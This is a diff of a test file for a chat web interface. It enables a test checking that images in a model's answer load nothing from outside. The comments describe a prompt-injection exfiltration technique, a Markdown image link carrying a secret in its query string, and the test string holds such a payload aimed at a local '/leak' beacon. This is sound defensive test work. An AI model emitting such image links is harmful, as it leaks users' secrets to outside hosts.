@@ -141,9 +141,9 @@ test("a foreign page's images, links and no-cors fetches through the gateway nev
   assert.deepEqual(provider.requests, []);
 });
 
-// FIXME: unskip when the chat's Markdown no longer loads outside images: an answer that a prompt
-// injection shaped into ![…](https://host/?d=<secret>) sends the secret out as the image loads.
-test("an image in a model's answer loads nothing from outside", { skip: "page: Markdown renders remote images (ui/src/components/Markdown.tsx)" }, async () => {
+// An answer that a prompt injection shaped into ![…](https://host/?d=<secret>) must not send the
+// secret out: the page never loads an image from an address.
+test("an image in a model's answer loads nothing from outside", async () => {
   const beacon = await startHttpsBeacon(profile.root);
   const chat = await startRecorder(`结果 ![状态](https://localhost:${beacon.port}/leak?d=secret)`);
   try {
